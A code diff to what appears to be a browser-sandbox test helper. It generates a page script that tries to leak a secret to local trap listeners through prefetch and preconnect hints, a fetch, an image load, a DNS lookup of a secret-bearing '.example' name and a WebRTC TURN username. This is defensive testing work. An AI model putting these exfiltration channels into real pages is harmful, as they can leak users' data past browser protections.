@@ -47,13 +47,15 @@ export async function openTrapListeners(): Promise<TrapListeners> {
 /**
  * Script source of a page that tries every way out to the listeners: resource hints, a fetch, an
  * image, and (when the page still has the constructor) a peer connection with a TURN server over
- * TCP, whose user name carries `secret`, and a STUN server. Its value settles once the peer
- * connection has gathered (or there is none) and the fetch, the image and the prefetch have
+ * TCP, whose user name carries the secret, and a STUN server. `secretSource` is a script
+ * expression for the secret (a string literal, or what the page read). Its value settles once the
+ * peer connection has gathered (or there is none) and the fetch, the image and the prefetch have
  * ended, and says what the page had.
  */
-export function escapeAttemptScript(trap: { tcpPort: number; udpPort: number }, secret: string): string {
-  const tcp = `127.0.0.1:${trap.tcpPort}`;
-  return `(async () => {
+export function escapeAttemptScript(trap: { tcpPort: number; udpPort: number }, secretSource: string): string {
+  const tcp = `http://127.0.0.1:${trap.tcpPort}`;
+  return `(async (secret) => {
+    const name = encodeURIComponent(secret).replace(/[^A-Za-z0-9-]/g, '-').slice(0, 60) || 'none';
     const ended = (element) => new Promise((resolve) => { element.onload = () => resolve('loaded'); element.onerror = () => resolve('failed'); });
     const hint = (rel, href) => {
       const link = document.createElementNS('http://www.w3.org/1999/xhtml', 'link');
@@ -63,19 +65,20 @@ export function escapeAttemptScript(trap: { tcpPort: number; udpPort: number }, 
       (document.head || document.documentElement).appendChild(link);
       return done;
     };
-    hint('preconnect', 'http://${tcp}');
-    hint('dns-prefetch', '//${secret}.example');
-    const prefetched = hint('prefetch', 'http://${tcp}/prefetch');
-    const fetched = await fetch('http://${tcp}/fetch?${secret}').then(() => 'answered', () => 'failed');
+    hint('preconnect', '${tcp}');
+    hint('dns-prefetch', '//' + name + '.example');
+    hint('preconnect', 'https://' + name + '.example');
+    const prefetched = hint('prefetch', '${tcp}/prefetch?' + name);
+    const fetched = await fetch('${tcp}/fetch?' + name).then(() => 'answered', () => 'failed');
     const image = new Image();
     const imaged = ended(image);
-    image.src = 'http://${tcp}/image?${secret}';
+    image.src = '${tcp}/image?' + name;
     await Promise.all([prefetched, imaged]);
     const RTC = window.RTCPeerConnection;
     let peer = 'none';
     if (typeof RTC === 'function') {
       const pc = new RTC({ iceServers: [
-        { urls: 'turn:${tcp}?transport=tcp', username: '${secret}', credential: 'x' },
+        { urls: 'turn:127.0.0.1:${trap.tcpPort}?transport=tcp', username: name, credential: 'x' },
         { urls: 'stun:127.0.0.1:${trap.udpPort}' },
       ] });
       pc.createDataChannel('x');
@@ -86,5 +89,5 @@ export function escapeAttemptScript(trap: { tcpPort: number; udpPort: number }, 
       peer = 'offered';
     }
     return { fetched, peer };
-  })()`;
+  })(${secretSource})`;
 }
